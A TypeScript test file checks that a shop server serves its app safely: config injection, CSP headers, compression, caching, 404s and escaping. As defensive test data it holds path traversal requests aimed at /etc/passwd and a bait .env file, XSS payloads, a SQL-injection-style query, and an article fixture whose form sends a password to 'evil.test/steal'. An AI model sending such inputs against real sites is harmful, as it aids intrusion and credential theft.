/*
 * Checks the pages and files a shop sends to browsers by passing requests to the server through
 * `inject` and reading status, headers and body. The main group shares one shop and one temporary
 * app directory: `beforeAll` fills the directory, then starts the shop on it. The record that the
 * index carries for the app is read back by running its inline script in a separate context, as a
 * browser would. Rows inserted by one test stay in the shared database for the later ones, so the
 * added articles have ids of their own. The last two tests start their own shops because they need
 * a different setup.
 */
import { createHash } from 'node:crypto'
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { runInNewContext } from 'node:vm'
import { brotliCompressSync, brotliDecompressSync, gunzipSync, gzipSync } from 'node:zlib'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { configScript, injectConfig } from '../src/http/pages.ts'
import { goods } from './factories.ts'
import { KEY, testShop, type TestShop } from './helpers.ts'

/**
 * Forty repeats make 920 bytes of very regular text, so the compressed copies written below really
 * differ from the plain file.
 */
const SCRIPT = 'console.log("the app");'.repeat(40)

/** The inline script of a served index, and the record it leaves for the app, run at `origin`. */
function pageRecord(html: string, origin: string) {
  // Matches a script tag without attributes, so the module script is passed over. `[^<]*` also
  // means the record may hold no raw `<`: with one inside, nothing matches and the helper throws
  // here.
  const script = /<script>([^<]*)<\/script>/.exec(html)![1]
  const window: { __ORUVIA_CONFIG__?: Record<string, string> } = {}
  // The script sees the very `window` object made above, so what it assigns there can be read
  // after the run. `location.origin` is the one browser value supplied; a script that reached for
  // anything else of the browser would throw.
  runInNewContext(script, { window, location: { origin } })
  return { script, record: window.__ORUVIA_CONFIG__! }
}

/**
 * The module script is the landmark the tests measure the injected record against, and its `src`
 * names the asset that `beforeAll` writes.
 */
const INDEX = `<!doctype html><html><head><meta charset="utf-8"><title>Oruvia</title>
<script type="module" crossorigin src="/assets/index-abc123.js"></script></head><body><div id="app"></div></body></html>`

describe('the served app', () => {
  let shop: TestShop
  let appDir: string
  beforeAll(async () => {
    appDir = mkdtempSync(join(tmpdir(), 'oruvia-app-'))
    mkdirSync(join(appDir, 'assets'))
    mkdirSync(join(appDir, 'static', 'icon'), { recursive: true })
    writeFileSync(join(appDir, 'index.html'), INDEX)
    const js = join(appDir, 'assets', 'index-abc123.js')
    writeFileSync(js, SCRIPT)
    // Compressed copies sit beside the asset under its full name plus `.br` or `.gz`. The
    // stylesheet below gets none, which gives the tests a file that can be sent in its plain form
    // alone.
    writeFileSync(`${js}.br`, brotliCompressSync(SCRIPT))
    writeFileSync(`${js}.gz`, gzipSync(SCRIPT))
    writeFileSync(join(appDir, 'assets', 'small.css'), 'a{}')
    writeFileSync(join(appDir, 'static', 'icon', 'a.png'), Buffer.from([0x89, 0x50, 0x4e, 0x47]))
    // Bait for the path tests: this file lies in the app directory itself, and its text must not
    // turn up in an answer.
    writeFileSync(join(appDir, '.env'), 'SECRET=1')
    shop = await testShop({ appDir })
  })
  afterAll(async () => {
    // The shop is closed before its directory goes, so the server isn't left running on files that
    // have been removed.
    await shop.close()
    rmSync(appDir, { recursive: true, force: true })
  })

  it('injects the configuration record before the app script', async () => {
    const res = await shop.app.inject({ url: '/' })
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toMatch(/^text\/html/)
    const at = res.body.indexOf('<script>window.__ORUVIA_CONFIG__ = ')
    expect(at).toBeGreaterThan(0)
    // `indexOf` gives -1 for a missing tag, so the two bounds together prove that the inline
    // script exists and comes ahead of the module script.
    expect(at).toBeLessThan(res.body.indexOf('<script type="module"'))
    // A public address set: every address is made from it, wherever the page was opened.
    expect(pageRecord(res.body, 'http://127.0.0.1:8080').record).toEqual({
      webUrl: 'http://shop.test:8080/api.php',
      key: KEY,
      webImgUrl_www: 'http://shop.test:8080/',
      androidReferer: 'http://shop.test:8080/',
      iosReferer: 'shop.test:8080',
      policyPath: 'http://shop.test:8080/wap/article/detail?article_id=10',
      protocolPath: 'http://shop.test:8080/wap/article/detail?article_id=9',
      goodsShareUrl: 'http://shop.test:8080/wap/goods/detail.html?goods_id=',
      miniProgramId: '',
    })
  })

  it('lets the page run only its own scripts and the record, and no one frame it', async () => {
    const res = await shop.app.inject({ url: '/pages/tabbar/home' })
    const csp = String(res.headers['content-security-policy'])
    const { script } = pageRecord(res.body, 'http://shop.test:8080')
    // A CSP hash covers the exact text between the script tags. It is computed from the page as
    // received, so a single space added after the server hashed the script would make the two
    // differ, and a browser would refuse to run the record.
    const hash = createHash('sha256').update(script).digest('base64')
    expect(csp).toContain(`script-src 'self' 'sha256-${hash}'`)
    expect(csp).toContain("frame-ancestors 'none'")
    // The closing semicolon is part of the check: it shows that the list ends here and no further
    // address may be contacted.
    expect(csp).toContain("connect-src 'self' http://shop.test:8080;")
    expect(csp).toContain("object-src 'none'")
    // Inline `style` attributes are allowed while inline `<style>` elements are not, which is why
    // two separate directives are expected.
    expect(csp).toMatch(/style-src 'self'; style-src-attr 'unsafe-inline';/)
    expect(res.headers['x-frame-options']).toBe('DENY')
  })

  // Each row holds the request header, the `Content-Encoding` expected back and the function that
  // undoes it. In `gzip, br;q=0` the zero weight forbids Brotli, so gzip must be chosen although a
  // `.br` copy exists.
  it.each([
    ['br', 'br', brotliDecompressSync],
    ['gzip, deflate, br', 'br', brotliDecompressSync],
    ['gzip, br;q=0', 'gzip', gunzipSync],
    ['identity', undefined, (b: Buffer) => b],
    ['', undefined, (b: Buffer) => b],
  ])('sends the app script and page for Accept-Encoding "%s" as %s', async (accept, encoding, decode) => {
    // The asset has compressed copies on disk, but `index.html` has none, and the page sent also
    // carries the injected record. Both must still follow the same negotiation.
    for (const url of ['/assets/index-abc123.js', '/']) {
      const res = await shop.app.inject({ url, headers: { 'accept-encoding': accept } })
      expect(res.statusCode, url).toBe(200)
      expect(res.headers['content-encoding'], url).toBe(encoding)
      // Expected on uncompressed answers too. Without it a shared cache could hand a Brotli body
      // to a client that never offered to accept one.
      expect(res.headers.vary, url).toMatch(/accept-encoding/i)
      // Decoding needs the raw bytes; `res.body` has already been turned into a string, which
      // would damage compressed data.
      const text = decode(res.rawPayload).toString()
      expect(text, url).toContain(url === '/' ? '<div id="app">' : SCRIPT)
    }
    const js = await shop.app.inject({ url: '/assets/index-abc123.js', headers: { 'accept-encoding': accept } })
    expect(js.headers['content-type']).toMatch(/javascript/)
    // The age is 365 days in seconds, and `immutable` tells browsers not to revalidate meanwhile.
    // Changed content therefore has to be published under another file name.
    expect(js.headers['cache-control']).toBe('public, max-age=31536000, immutable')
  })

  // The client accepts both encodings, yet the missing copies must lead to the plain file, not to
  // an error or a false `Content-Encoding`.
  it('sends a file without compressed copies as it is', async () => {
    const res = await shop.app.inject({ url: '/assets/small.css', headers: { 'accept-encoding': 'br, gzip' } })
    expect([res.statusCode, res.headers['content-encoding'], res.body]).toEqual([200, undefined, 'a{}'])
  })

  it('writes the record so that no value can end the script element', () => {
    const html = injectConfig(
      INDEX,
      configScript({ key: '</script><script>alert(1)</script>', amp: 'a&b', line: 'x\u2028y' }),
    )
    // Cuts from the inline tag up to the module script. The slice ends exactly at `</script>` only
    // if the record is placed directly before the module tag, and the JSON cut below relies on
    // that.
    const script = html.slice(html.indexOf('<script>'), html.indexOf('<script type="module"'))
    // One closing tag is the element's own; a second would mean that the one inside `key` had come
    // through unescaped.
    expect(script.match(/<\/script>/g)).toHaveLength(1)
    expect(script).not.toMatch(/alert\(1\)<|\u2028/)
    const json = script.slice('<script>window.__ORUVIA_CONFIG__ = '.length, -'</script>'.length)
    expect(JSON.parse(json)).toEqual({ key: '</script><script>alert(1)</script>', amp: 'a&b', line: 'x\u2028y' })
  })

  // A page path of the app gets HTML with 200 although no such file exists, whereas a missing
  // asset must be a 404: a browser given the index with 200 in place of a script would fail in a
  // confusing way.
  it.each([
    ['/assets/index-abc123.js', 200, /javascript/],
    ['/static/icon/a.png', 200, /^image\/png/],
    ['/pages/tabbar/home', 200, /^text\/html/],
    ['/assets/missing.js', 404, /^text\/html/],
    ['/assets/index-abc123.js.map', 404, /^text\/html/],
    ['/.env', 404, /^text\/html/],
    ['/assets/../../../etc/passwd', 404, /^text\/html/],
    ['/assets/%2e%2e/%2e%2e/.env', 404, /^text\/html/],
  ])('answers %s with %i', async (url, status, type) => {
    const res = await shop.app.inject({ url })
    expect(res.statusCode).toBe(status)
    expect(res.headers['content-type']).toMatch(type)
    expect(res.headers['x-content-type-options']).toBe('nosniff')
    expect(res.body).not.toContain('SECRET')
  })

  // The icon and robots file are not written to the app directory, yet must be answered.
  // `no-cache` lets a browser store the page but makes it ask again before use, so a new build's
  // asset names are picked up.
  it.each([
    ['/favicon.ico', 'image/x-icon', 'public, max-age=86400'],
    ['/robots.txt', 'text/plain; charset=utf-8', 'public, max-age=86400'],
    ['/static/icon/a.png', 'image/png', 'public, max-age=600'],
    ['/pages/tabbar/home', 'text/html; charset=utf-8', 'no-cache'],
  ])('sends %s as %s, kept %s', async (url, type, cache) => {
    const res = await shop.app.inject({ url })
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toBe(type)
    expect(res.headers['cache-control']).toBe(cache)
    if (url === '/robots.txt') expect(res.body).toBe('User-agent: *\nDisallow: /api.php\n')
    // An ICO file starts with two reserved bytes, then a little-endian type at offset 2, where 1
    // means icon.
    if (url === '/favicon.ico') expect(res.rawPayload.readUInt16LE(2)).toBe(1)
  })

  it('serves the agreement pages from the seeded articles', async () => {
    // These are the two article ids that the record's `policyPath` and `protocolPath` link to, so
    // the seed and the configuration must keep agreeing on them.
    for (const [id, title] of [
      [10, '注册协议'],
      [9, '隐私政策'],
    ] as const) {
      const res = await shop.app.inject({ url: `/wap/article/detail?article_id=${id}` })
      expect(res.statusCode).toBe(200)
      expect(res.headers['content-type']).toBe('text/html; charset=utf-8')
      expect(res.body).toContain('<meta name="viewport"')
      expect(res.body).toMatch(new RegExp(`<title>[^<]*${title}[^<]*</title>`))
      // A page with the right title but little or no agreement text would fail here.
      expect(res.body.length).toBeGreaterThan(1500)
    }
  })

  it('serves the consignment flow picture at the site address the app asks for', async () => {
    const res = await shop.app.inject({ url: '/public/static/images/dx_liuchengtu.jpg' })
    expect(res.statusCode).toBe(200)
    expect(res.headers['content-type']).toBe('image/jpeg')
    // A JPEG's start-of-image marker.
    expect(res.rawPayload.subarray(0, 2)).toEqual(Buffer.from([0xff, 0xd8]))
  })

  it('escapes an article title and answers unknown articles with a 404 page', async () => {
    // Written straight to the table, so the markup reaches the page exactly as typed and the
    // escaping seen is done when the page is made.
    await shop.db
      .insertInto('articles')
      .values({ article_id: 77, title: '<img src=x onerror=alert(1)>', content: '<p>ok</p>', create_time: 0 })
      .execute()
    const res = await shop.app.inject({ url: '/wap/article/detail?article_id=77' })
    expect(res.body).toContain('&lt;img src=x onerror=alert(1)&gt;')
    expect(res.body).not.toContain('<img src=x')
    // `1%20or%201=1` decodes to text that begins with a digit but is no number; it must end in the
    // same 404 page as an unknown id.
    for (const q of ['article_id=12345', 'article_id=abc', 'article_id=1%20or%201=1', '']) {
      const missing = await shop.app.inject({ url: `/wap/article/detail?${q}` })
      expect(missing.statusCode, q).toBe(404)
      expect(missing.body).toContain('文章不存在')
    }
  })

  it('drops what would still act in shop HTML under the page policy: refreshes, forms, base and style', async () => {
    const content = [
      '<p>香醇</p>',
      '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
      '<form action="https://evil.test/steal"><input name="pw"></form>',
      '<base href="https://evil.test/">',
      '<style>body { display: none }</style>',
      '<p style="color:#333">回甘</p>',
    ].join('')
    await shop.db.insertInto('articles').values({ article_id: 78, title: '茶', content, create_time: 0 }).execute()
    const res = await shop.app.inject({ url: '/wap/article/detail?article_id=78' })
    // Looks from the heading on, because the page's own head rightly holds tags such as the
    // viewport `meta`. If the heading were missing, the slice would be one character and the
    // `toContain` checks below would fail.
    const article = res.body.slice(res.body.indexOf('<h1>'))
    expect(article).not.toMatch(/<(meta|form|base|style)\b/i)
    expect(article).not.toContain('evil.test')
    expect(article).toContain('<p>香醇</p>')
    // The inline `style` attribute has to survive although the `<style>` element is dropped.
    expect(article).toContain('<p style="color:#333">回甘</p>')
    expect(res.headers['content-security-policy']).toContain("form-action 'none'")
    expect(res.headers['content-security-policy']).toContain("base-uri 'none'")
  })

  it('serves the web page a shared goods links to, escaped, and 404 for goods off the shelf', async () => {
    const shown = await goods(shop.db, { goods_name: '<b>保温杯</b>' })
    // State 0 takes the goods off the shelf; the row exists, but its page must answer just like
    // one for an unknown id.
    const hidden = await goods(shop.db, { state: 0 })
    const res = await shop.app.inject({ url: `/wap/goods/detail.html?goods_id=${shown.goods_id}` })
    expect(res.statusCode).toBe(200)
    // No script runs; the page may reach only its own site (audits read its robots.txt so).
    expect(res.headers['content-security-policy']).toContain("default-src 'none'")
    expect(res.headers['content-security-policy']).toContain("connect-src 'self'")
    // Without a `script-src`, scripts fall back to `default-src 'none'`. Adding the directive,
    // even for one source, would replace that fallback.
    expect(res.headers['content-security-policy']).not.toContain('script-src')
    expect(res.body).toContain('&lt;b&gt;保温杯&lt;/b&gt;')
    expect(res.body).toContain('￥12.50')
    // What a link preview and a search engine show: the name, the price and the details' text.
    const description = /<meta name="description" content="([^"]*)">/.exec(res.body)?.[1]
    expect(description).toMatch(/^&lt;b&gt;保温杯&lt;\/b&gt; ￥12\.50/)
    // The escaped `<b>` from the name is allowed, but a `<p>` or `<img>`, raw or escaped, would
    // show that the details' markup had not been stripped to text.
    expect(description).not.toMatch(/<|&lt;(p|img)/)
    for (const q of [`goods_id=${hidden.goods_id}`, 'goods_id=abc', '']) {
      const missing = await shop.app.inject({ url: `/wap/goods/detail.html?${q}` })
      expect(missing.statusCode, q).toBe(404)
      expect(missing.body).toContain('商品不存在')
    }
  })
})

it('without a public address hands the app the origin its page was opened on', async () => {
  const appDir = mkdtempSync(join(tmpdir(), 'oruvia-app-'))
  writeFileSync(join(appDir, 'index.html'), INDEX)
  const served = await testShop({ seed: false, env: { ORUVIA_PUBLIC_URL: '' }, appDir })
  try {
    const res = await served.app.inject({ url: '/' })
    // The origin given here returns in the record with a slash added, which shows that it is read
    // in the browser and not fixed by the server.
    const { record } = pageRecord(res.body, 'http://192.168.1.20:8080')
    expect(record).toEqual({ key: KEY, miniProgramId: '', origin: 'http://192.168.1.20:8080/' })
    expect(String(res.headers['content-security-policy'])).toContain("connect-src 'self';")
    // The web page a share links to keeps its picture and its way into the app on that address too.
    const shared = await goods(served.db)
    const web = await served.app.inject({ url: `/wap/goods/detail.html?goods_id=${shared.goods_id}` })
    expect(web.body).toContain('<a href="/">')
    expect(web.body).not.toContain('localhost')
  } finally {
    await served.close()
    rmSync(appDir, { recursive: true, force: true })
  }
})

// No `appDir` is passed, so there is no index to send; the answer must still be an HTML page that
// names the build command.
it('says to build the app while there is none', async () => {
  const shop = await testShop({ seed: false })
  try {
    const res = await shop.app.inject({ url: '/' })
    expect(res.headers['content-type']).toMatch(/^text\/html/)
    expect(res.body).toContain('npm run build')
  } finally {
    await shop.close()
  }
})
